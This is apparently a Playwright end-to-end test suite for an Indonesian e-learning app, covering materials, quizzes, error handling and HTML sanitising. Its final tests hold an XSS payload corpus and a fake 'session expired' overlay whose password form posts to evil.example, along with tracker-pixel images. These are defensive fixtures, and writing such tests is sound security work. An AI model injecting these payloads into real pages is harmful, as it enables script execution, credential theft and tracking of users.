import type { Page } from '@playwright/test';
import { ALGEBRA_MODULE, MATH_COURSE, back, openItem, openModule } from '../support/elearning';
import { expect, login, openTab, test } from '../support/fixtures';
import { checkScreen } from '../support/screenCheck';

/** Plays a media element from its start, then seeks it; gives where it stood after each step. */
async function playAndSeek(page: Page, selector: string, seekTo: number): Promise<{ played: boolean; seekedTo: number }> {
  return page.locator(selector).evaluate(async (element: HTMLMediaElement, target) => {
    // Browsers may refuse to play sound without a user gesture, and this call comes from a script;
    // muted playback is allowed.
    element.muted = true;
    await element.play();
    // A timeupdate can arrive while the position is still 0, so the promise resolves only once
    // time has really moved. Media that never advances leaves it pending until the test times out.
    await new Promise<void>((done) => element.addEventListener('timeupdate', () => element.currentTime > 0 && done()));
    const played = !element.paused && element.currentTime > 0;
    element.pause();
    await new Promise<void>((done) => {
      // The listener is attached before the position is set, so the seeked event cannot be missed.
      element.addEventListener('seeked', () => done(), { once: true });
      element.currentTime = target;
    });
    return { played, seekedTo: element.currentTime };
  }, seekTo);
}

test('siswa1 views every kind of material, takes the module quiz and reviews it read-only', async ({ page, server }) => {
  await login(page, server, 'siswa1');
  await openModule(page, MATH_COURSE, 'Modul 1: Mengenal Bilangan Bulat');
  await expect(page.getByText('Lulus 100%')).toBeVisible();
  await openItem(page, 'Gambar: Segitiga Siku-siku');
  await expect(page.getByText('Pratinjau Gambar Pembelajaran')).toBeVisible();
  // naturalWidth stays 0 until the picture has loaded, and for a broken one, so polling proves
  // that real image data arrived and not just that the element exists.
  await expect.poll(() => page.getByAltText('Gambar materi').evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0);
  await page.getByRole('button', { name: 'Perbesar' }).click();
  await expect(page.getByText('150%')).toBeVisible();
  await back(page);
  await openItem(page, 'Kuis Bilangan Bulat');
  await expect(page.getByText('Nilai Anda: 67 / 100')).toBeVisible();
  // The "(Sempurna)" suffix belongs to a full score; 67 must not carry it, while the 100 further
  // down must.
  await expect(page.getByText('(Sempurna)')).toHaveCount(0);
  // The first step leaves the quiz for the module's items, the second leaves the module for the
  // course list.
  await back(page);
  await back(page);

  await page.getByRole('button', { name: MATH_COURSE }).click();
  await page.getByRole('button', { name: ALGEBRA_MODULE }).click();
  await expect(page.getByText('0 dari 6 materi & kuis diselesaikan')).toBeVisible();

  await openItem(page, 'Ringkasan Bentuk Aljabar (PDF)');
  await expect(page.getByText('Dokumen PDF Digital')).toBeVisible();
  await expect(page.locator('canvas[data-page="1"]')).toBeVisible();
  await expect(page.getByText('Halaman 1 dari 2')).toBeVisible();
  await back(page);
  await expect(page.getByText('1 dari 6 materi & kuis diselesaikan')).toBeVisible();
  // One of six is 16.67 percent, shown as 16, so the share is rounded down.
  await expect(page.getByText('16%')).toBeVisible();

  await openItem(page, 'Video Pengenalan Aljabar');
  await expect(page.getByText('Video Player')).toBeVisible();
  // The position must be exactly 2 after the seek. The audio check below looks only at playback,
  // though its seek must still finish for the call to return.
  expect(await playAndSeek(page, 'video', 2)).toEqual({ played: true, seekedTo: 2 });
  await back(page);

  await openItem(page, 'Audio Pelafalan Istilah');
  await expect(page.getByText('Audio Pembelajaran Interaktif')).toBeVisible();
  expect((await playAndSeek(page, 'audio', 1)).played).toBe(true);
  await back(page);

  await openItem(page, 'Lembar Kerja Aljabar (DOCX)');
  // Waiting starts before the click and is awaited after it; otherwise a quick download could be
  // over before anyone listens.
  const download = page.waitForEvent('download');
  await page.getByRole('link', { name: 'Buka Dokumen' }).click();
  expect((await download).suggestedFilename()).toMatch(/\.docx$/);
  await back(page);
  // PDF, video, audio and DOCX make four; opening each was enough to count it.
  await expect(page.getByText('4 dari 6 materi & kuis diselesaikan')).toBeVisible();

  await openItem(page, 'Kuis Bentuk Aljabar');
  const rightAnswers = ['17', '1', '5', '2a + 3b', '8'];
  for (const [index, answer] of rightAnswers.entries()) {
    await expect(page.getByText(`Soal ${index + 1} dari 5`)).toBeVisible();
    // Exact, since the answer 1 would otherwise also match an option such as 17.
    await page.getByRole('radio', { name: answer, exact: true }).click();
    // Indexes 0 to 3 go on to the next question; index 4, the fifth and last, sends the quiz.
    await page.getByRole('button', { name: index < 4 ? 'Berikutnya' : 'Kirim Jawaban Kuis' }).click();
  }
  await expect(page.getByText('Kuis Selesai! Skor Evaluasi Anda: 100/100')).toBeVisible();
  await expect(page.getByText('Selamat! Anda memenuhi KKM (80) modul ini.')).toBeVisible();
  await page.getByRole('button', { name: 'Sebelumnya' }).click();
  // One step back from question 5 is question 4, whose answer was 2a + 3b; the choice must survive
  // sending.
  await expect(page.getByRole('radio', { name: '2a + 3b', exact: true })).toHaveAttribute('aria-checked', 'true');
  await page.getByRole('button', { name: 'Selesai & Kembali' }).click();
  await expect(page.getByText('5 dari 6 materi & kuis diselesaikan')).toBeVisible();

  await openItem(page, 'Kuis Bentuk Aljabar');
  await expect(page.getByText('Kuis Selesai Dikerjakan')).toBeVisible();
  await expect(page.getByText('Nilai Anda: 100 / 100 (Sempurna)')).toBeVisible();
  await expect(page.getByText('Pilihan Anda')).toHaveCount(5);
  // nth counts from zero, so this is the fourth chosen option, the same question as above.
  await expect(page.locator('.quiz-option--chosen').nth(3)).toContainText('2a + 3b');
  await page.getByRole('button', { name: 'Kembali ke Daftar Modul' }).click();
  await back(page);
  // Back on the list, which reloaded from the server: the result was stored there.
  await page.getByRole('button', { name: MATH_COURSE }).click();
  await page.getByRole('button', { name: ALGEBRA_MODULE }).click();
  await expect(page.getByText('5 dari 6 materi & kuis diselesaikan')).toBeVisible();
});

test('a completion the server refuses is undone on screen and said', async ({ page, server }) => {
  await login(page, server, 'siswa2');
  // The reply is made up in the browser's place and the server never sees the completion. Its
  // message must turn up on screen after the app's own sentence.
  await page.route('**/api/v1/student/materials/*/complete', (route) =>
    route.fulfill({ status: 500, contentType: 'application/json', body: JSON.stringify({ message: 'Server sedang sibuk.' }) }),
  );
  await openModule(page, MATH_COURSE, ALGEBRA_MODULE);
  await openItem(page, 'Paket Latihan (ZIP)');
  await expect(page.getByText('Materi belum tercatat selesai. Server sedang sibuk.')).toBeVisible();
  await back(page);
  await expect(page.getByText('0 dari 6 materi & kuis diselesaikan')).toBeVisible();
  // Without exact, the text would also match inside "diselesaikan" in the progress line and the
  // count could not be 0.
  await expect(page.getByText('Selesai', { exact: true })).toHaveCount(0);
});

test("siswa3 of class 8B sees only 8B's courses", async ({ page, server }) => {
  await login(page, server, 'siswa3');
  await openTab(page, 'Pembelajaran');
  // Waiting for 8B's own course first shows that the list has loaded; on a list still empty, the
  // two absence checks below would pass without proving anything.
  await expect(page.getByRole('button', { name: 'Matematika Kelas 8: Persamaan Garis Lurus' })).toBeVisible();
  await expect(page.getByText(MATH_COURSE)).toHaveCount(0);
  await expect(page.getByText('Informatika Kelas 7: Literasi Digital')).toHaveCount(0);
});

test('the course list says when the server cannot be reached and keeps what it showed', async ({ page, server }) => {
  await login(page, server, 'siswa1');
  await openTab(page, 'Pembelajaran');
  await expect(page.getByRole('button', { name: MATH_COURSE })).toBeVisible();
  // Cut off only after the list was shown once, so there is earlier data to keep. Coming back from
  // the module asks for the courses again, and that request fails.
  await page.route('**/api/v1/courses', (route) => route.abort('connectionrefused'));
  await page.getByRole('button', { name: MATH_COURSE }).click();
  await page.getByRole('button', { name: 'Modul 3: Sumber Belajar Daring' }).click();
  await back(page);
  await expect(page.getByText(/Gagal memuat data Pembelajaran.*Menampilkan data terakhir/)).toBeVisible();
  await expect(page.getByRole('button', { name: MATH_COURSE })).toBeVisible();
});

/**
 * Most entries set window.__xss if they run, each in a different way: script, event handler, link,
 * frame or form. The last two are meant to survive sanitising, the video frame and the plain
 * paragraph.
 */
const XSS_CORPUS = [
  '<script>window.__xss = "script"</script>',
  '<img src="x" onerror="window.__xss = \'onerror\'">',
  '<a href="javascript:window.__xss=\'link\'">tautan</a>',
  '<svg><script>window.__xss = "svg"</script></svg>',
  '<iframe src="https://evil.example/"></iframe>',
  '<iframe src="javascript:parent.__xss=\'frame\'"></iframe>',
  '<iframe srcdoc="<script>parent.__xss=1</script>"></iframe>',
  '<div onclick="window.__xss=\'click\'">klik</div>',
  '<form action="javascript:window.__xss=1"><button>kirim</button></form>',
  '<iframe src="https://www.youtube.com/embed/Rav3noak7A1"></iframe>',
  '<p>Teks aman</p>',
].join('');

test.describe('hostile material HTML', () => {
  // Parsing the corpus for sanitising makes the browser refuse its inline handlers once more, by policy.
  test.use({ expectedCspRefusals: ['script-src-attr inline'] });

  test('server HTML in a material leaves nothing active in the page', async ({ page, server }) => {
    await login(page, server, 'siswa2');
    // The module's answer gets one more material whose content is an XSS corpus.
    await page.route('**/api/v1/student/modules/*', async (route) => {
      const response = await route.fetch();
      const body = await response.json();
      body.data.items.push({ id: 999999, title: 'Materi Berbahaya', type: 'material', material_type: 'text', content: XSS_CORPUS });
      await route.fulfill({ response, json: body });
    });
    let dialogs = 0;
    page.on('dialog', (dialog) => {
      dialogs++;
      void dialog.dismiss();
    });
    await openModule(page, MATH_COURSE, 'Modul 3: Sumber Belajar Daring');
    await openItem(page, 'Materi Berbahaya');
    const html = page.getByTestId('material-html');
    await expect(html.getByText('Teks aman')).toBeVisible();
    await html.getByText('klik').click();
    await html.getByText('tautan').click();

    const found = await html.evaluate((root) => ({
      scripts: root.querySelectorAll('script, form').length,
      handlers: Array.from(root.querySelectorAll('*')).filter((el) => Array.from(el.attributes).some((a) => a.name.startsWith('on'))).length,
      jsUrls: Array.from(root.querySelectorAll('[href], [src], [action]')).filter((el) =>
        /^\s*javascript:/i.test(el.getAttribute('href') ?? el.getAttribute('src') ?? el.getAttribute('action') ?? ''),
      ).length,
      frames: Array.from(root.querySelectorAll('iframe')).map((f) => ({ src: f.getAttribute('src'), sandbox: f.getAttribute('sandbox') })),
      xss: (window as unknown as { __xss?: unknown }).__xss,
    }));
    expect(found).toEqual({
      scripts: 0,
      handlers: 0,
      jsUrls: 0,
      frames: [{ src: 'https://www.youtube.com/embed/Rav3noak7A1', sandbox: 'allow-scripts allow-presentation allow-popups' }],
      xss: undefined,
    });
    expect(dialogs).toBe(0);
  });

  test('a material can neither cover the app, ask for a password nor load an outside picture', async ({ page, server }) => {
    await page.setViewportSize({ width: 412, height: 915 });
    const outside: string[] = [];
    await page.route(/^https:\/\/(tracker|evil)\.example\//, (route) => {
      outside.push(route.request().url());
      return route.abort();
    });
    const cover =
      '<div style="position:fixed; inset:0; z-index:2147483647; background:#fff; transform:none; padding:40px">' +
      '<p>Sesi Anda berakhir. <a href="https://evil.example/masuk">Masuk lagi di sini</a></p></div>';
    const content =
      `${cover}<p style="color:#b91c1c; font-weight:bold">Perhatikan gambar berikut.</p>` +
      '<form action="https://evil.example/curi"><input type="password" placeholder="Kata sandi"><button>Masuk</button></form>' +
      '<img src="https://tracker.example/p.gif?siswa=2" alt="Peta Indonesia">' +
      '<div style="background-image:url(https://tracker.example/latar.png)">Berlatar</div>' +
      '<img src="/storage/soal/segitiga-siku-siku.png" alt="Segitiga sekolah">';
    await page.route('**/api/v1/student/modules/*', async (route) => {
      const response = await route.fetch();
      const body = await response.json();
      body.data.items.push({ id: 999998, title: 'Materi Jebakan', type: 'material', material_type: 'text', content });
      await route.fulfill({ response, json: body });
    });
    await login(page, server, 'siswa2');
    await openModule(page, MATH_COURSE, 'Modul 3: Sumber Belajar Daring');
    await openItem(page, 'Materi Jebakan');
    const html = page.getByTestId('material-html');
    await expect(html.getByText('Perhatikan gambar berikut.')).toHaveCSS('color', 'rgb(185, 28, 28)');
    await expect.poll(() => html.getByAltText('Segitiga sekolah').evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0);

    const found = await html.evaluate((root) => ({
      outOfFlow: Array.from(root.querySelectorAll('*')).filter((el) => ['fixed', 'absolute', 'sticky'].includes(getComputedStyle(el).position)).length,
      controls: root.querySelectorAll('input, button, select, textarea, form').length,
      images: Array.from(root.querySelectorAll('img')).map((img) => new URL(img.src).pathname),
      backgrounds: Array.from(root.querySelectorAll('*')).filter((el) => getComputedStyle(el).backgroundImage !== 'none').length,
    }));
    expect(found).toEqual({ outOfFlow: 0, controls: 0, images: ['/storage/soal/segitiga-siku-siku.png'], backgrounds: 0 });
    await expect(html.getByRole('link', { name: 'Gambar dari situs luar "Peta Indonesia" (tracker.example): ketuk untuk membuka' })).toBeVisible();
    // The box stays in its card: the app bar and its back button are not covered.
    await page.getByRole('button', { name: 'Kembali' }).last().click({ trial: true });
    await checkScreen(page, 'material-hostile');
    expect(outside).toEqual([]);
  });
});

